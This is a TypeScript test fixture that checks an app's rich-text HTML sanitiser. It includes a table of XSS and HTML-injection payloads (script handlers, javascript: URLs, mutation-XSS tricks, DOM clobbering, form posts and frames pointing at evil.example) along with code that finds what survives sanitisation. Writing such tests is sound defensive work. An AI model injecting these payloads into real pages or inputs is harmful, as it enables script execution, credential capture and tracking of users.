// Hostile HTML from the back end, as rich text would bring it, and the check
// of what the sanitiser left once it is in a document. The same table runs
// under happy-dom (src/components/sanitize.test.ts) and in Chromium
// (e2e/sanitize.e2e.ts), since the two parse and serialise differently.
// "RUN" in a payload stands for a call that records the case as having run.

export interface HostileCase {
  does: string
  html: string
  /** text that must still show */
  keeps?: string
}

export const HOSTILE_HTML: readonly HostileCase[] = [
  { does: 'a script element', html: '<script>RUN</script><b>ok</b>', keeps: 'ok' },
  { does: 'a handler on a broken picture', html: '<img src="x" onerror="RUN">' },
  { does: 'a handler on a paragraph', html: '<p onclick=RUN>hi</p>', keeps: 'hi' },
  { does: 'a script address', html: '<a href="javascript:RUN">x</a>', keeps: 'x' },
  { does: 'a script address hidden by a tab and entities', html: '<a href="jav&#x09;ascript&colon;RUN">x</a><a href=" javascript:RUN">y</a>', keeps: 'xy' },
  { does: 'a script address in upper case', html: '<a href="JaVaScRiPt:RUN">x</a>' },
  { does: 'a data page address', html: '<a href="data:text/html,&lt;script&gt;RUN&lt;/script&gt;">x</a>' },
  { does: 'another scheme', html: '<a href="intent://scan#Intent;scheme=zxing;end">a</a><a href="vbscript:RUN">b</a>' },
  { does: 'a link to another site without its scheme', html: '<a href="//evil.example/x">x</a><a href="/\\evil.example/y">y</a><a href="\\\\evil.example/z">z</a>' },
  { does: 'a picture from another site without its scheme', html: '<img src="//evil.example/pixel.png"><img src="/\\evil.example/p.png">' },
  { does: 'an svg picture as data', html: '<img src="data:image/svg+xml,&lt;svg onload=RUN&gt;">' },
  { does: 'a frame', html: '<iframe src="https://evil.example/"></iframe><iframe srcdoc="&lt;script&gt;RUN&lt;/script&gt;"></iframe>' },
  { does: 'an object and an embed', html: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">' },
  { does: 'a form that posts elsewhere', html: '<form action="https://evil.example/"><input name="pwd" autofocus onfocus="RUN"><button formaction="https://evil.example/">go</button></form>' },
  { does: 'a refresh to another address', html: '<meta http-equiv="refresh" content="0;url=https://evil.example/">' },
  { does: 'a base address for every link', html: '<base href="https://evil.example/"><a href="/pages/member/index">me</a>', keeps: 'me' },
  { does: 'a style sheet from another site', html: '<link rel="stylesheet" href="https://evil.example/x.css"><p>t</p>', keeps: 't' },
  { does: 'a style element that hides the app', html: '<style>body{display:none}</style><p>visible</p>', keeps: 'visible' },
  { does: 'a template holding a handler', html: '<template><img src=x onerror=RUN></template>' },
  { does: 'a noscript whose text closes it early', html: '<noscript><p title="</noscript><img src=x onerror=RUN>"></noscript>' },
  { does: 'an svg with a script and a script link', html: '<svg><script>RUN</script><a xlink:href="javascript:RUN"><text>s</text></a></svg>' },
  { does: 'math markup that turns into a handler', html: '<math><mtext><table><mglyph><style><img src=x onerror=RUN></style></mglyph></table></mtext></math>' },
  { does: 'an attribute that reads as a tag once serialised', html: '<details open title="&lt;meta">"/ontoggle=RUN a=<b>x</b></details>', keeps: 'x' },
  { does: 'a text with "on" in it', html: '<p>Pay once = 30 yuan</p><p>tap on=this</p>', keeps: 'Pay once = 30 yuan' },
  { does: 'a link that covers the page', html: '<a href="#" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:red">cover</a>', keeps: 'cover' },
  { does: 'a remote picture in a style', html: '<p style="background:url(https://evil.example/track.png);color:red">t</p><p style="background-image:url(//evil.example/b.png)">u</p>', keeps: 'tu' },
  { does: 'a style that moves its box', html: '<div style="transform:translateY(-500px);margin-top:-900px;inset:0">m</div>', keeps: 'm' },
  { does: 'names that would replace the app bridge', html: '<img name="KestrovaNative"><form id="KestrovaNative"></form><a id="KestrovaNative" name="KestrovaNative">k</a>' },
  { does: 'a picture with a second source elsewhere', html: '<img src="https://cdn.example/a.png" srcset="https://evil.example/b.png 2x">' },
]

/** Elements that must never reach the page. */
const FORBIDDEN = new Set(['script', 'style', 'template', 'noscript', 'meta', 'base', 'link', 'iframe', 'frame', 'frameset', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'svg', 'math'])
const ADDRESS = new Set(['href', 'src', 'xlink:href', 'action', 'formaction', 'poster', 'background', 'cite', 'longdesc', 'data'])
const NEVER = new Set(['srcset', 'ping', 'srcdoc'])
/** Style properties that place a box outside the flow or over other boxes. */
const PLACING = /^(position|z-index|top|left|right|bottom|inset|transform|translate|margin|float|width|height)/

/** The calls made by payloads that ran, by case number. */
export function ranCases(): number[] {
  const g = globalThis as { __kvxRan?: number[] }
  return g.__kvxRan ?? []
}

/** Gives the payloads' "RUN" something to record; call once before the cases are mounted. */
export function watchForRuns(): void {
  const g = globalThis as { __kvxRan?: number[]; __kvxHostile?: (n: number) => void }
  g.__kvxRan = []
  g.__kvxHostile = (n) => g.__kvxRan!.push(n)
}

/** Puts the sanitised HTML of case `n` into a box of the document, as the rich-text box does. */
export function mountCase(n: number, sanitize: (html: string) => string, doc: Document = document): HTMLElement {
  const box = doc.createElement('div')
  box.className = 'rich-text'
  box.innerHTML = sanitize(HOSTILE_HTML[n].html.replaceAll('RUN', `__kvxHostile(${n})`))
  doc.body.appendChild(box)
  return box
}

function addressOk(value: string, tag: string, name: string): boolean {
  const v = value.trim()
  if (/^(https?:|mailto:|tel:)/i.test(v)) return true
  if (tag === 'img' && name === 'src' && /^data:image\/(png|jpe?g|gif|webp)[;,]/i.test(v)) return true
  // another site ("//host", "/\host") or another scheme
  if (/^[/\\]{2}/.test(v.replace(/[\t\n\r]/g, ''))) return false
  return !/^[a-z][a-z0-9+.-]*:/i.test(v.replace(/[\t\n\r]/g, ''))
}

/** What is wrong with the box of case `n`: elements, attributes, styles, names, lost text, a payload that ran. */
export function faultsOf(n: number, box: HTMLElement): string[] {
  const faults: string[] = []
  for (const el of box.querySelectorAll('*')) {
    const tag = el.localName
    if (FORBIDDEN.has(tag)) faults.push(`<${tag}>`)
    for (const attr of [...el.attributes]) {
      const name = attr.name.toLowerCase()
      if (name.startsWith('on') || NEVER.has(name)) faults.push(`${tag}[${name}]`)
      if (ADDRESS.has(name) && !addressOk(attr.value, tag, name)) faults.push(`${tag}[${name}="${attr.value}"]`)
      if ((name === 'id' || name === 'name') && !attr.value.startsWith('user-content-')) faults.push(`${tag}[${name}="${attr.value}"]`)
      if (name === 'style') {
        const style = (el as HTMLElement).style
        for (let i = 0; i < style.length; i++) if (PLACING.test(style.item(i))) faults.push(`${tag} style ${style.item(i)}`)
        if (/url\(|expression|image-set/i.test(attr.value)) faults.push(`${tag} style "${attr.value}"`)
      }
    }
  }
  const keeps = HOSTILE_HTML[n].keeps
  if (keeps && !(box.textContent ?? '').replace(/\s+/g, ' ').includes(keeps)) faults.push(`lost "${keeps}" (shows "${box.textContent}")`)
  if ('KestrovaNative' in globalThis) faults.push('window.KestrovaNative is set')
  if (ranCases().includes(n)) faults.push('a payload ran')
  return faults
}
